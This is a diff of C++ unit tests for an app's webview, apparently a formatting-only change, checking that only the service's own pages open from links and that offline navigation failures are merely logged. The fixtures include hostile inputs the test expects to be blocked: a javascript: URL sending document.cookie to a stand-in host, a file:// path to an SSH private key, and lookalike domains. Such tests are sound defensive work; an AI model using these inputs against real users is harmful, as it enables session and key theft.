@@ -132,7 +132,8 @@ TEST(PageLifecycle, OnlyTheServicesOwnPagesAreLoadedFromALink) {
         {"https://evil.example/login", ".vantorell.kr", "link not opened: https://evil.example:443 is not the service"},
         {"https://m.vantorell.kr@evil.example/", ".vantorell.kr",
          "link not opened: https://evil.example:443 is not the service"},
-        {"https://evilvantorell.kr/", ".vantorell.kr", "link not opened: https://evilvantorell.kr:443 is not the service"},
+        {"https://evilvantorell.kr/", ".vantorell.kr",
+         "link not opened: https://evilvantorell.kr:443 is not the service"},
         {"file:///home/member/.ssh/id_rsa", ".vantorell.kr", "link not opened: file:// is not the service"},
         {"javascript:fetch('https://evil.example/?c='+document.cookie)", ".vantorell.kr",
          "link not opened: javascript: is not the service"},
@@ -207,8 +208,7 @@ TEST(PageLifecycle, FailedNavigationIsOnlyLoggedAndProvisionalFailureIsNotHandle
 
     web.failNavigation(platform::Error{"NSURLErrorDomain", -1009, "The Internet connection appears to be offline."});
     app.device.mainQueue().runUntilIdle();
-    EXPECT_EQ(app.lines(),
-              Lines{"webview did fail load with error: The Internet connection appears to be offline."});
+    EXPECT_EQ(app.lines(), Lines{"webview did fail load with error: The Internet connection appears to be offline."});
     // No reload, load or script: the page is not told.
     EXPECT_EQ(web.journal().size(), journalBefore);
 }
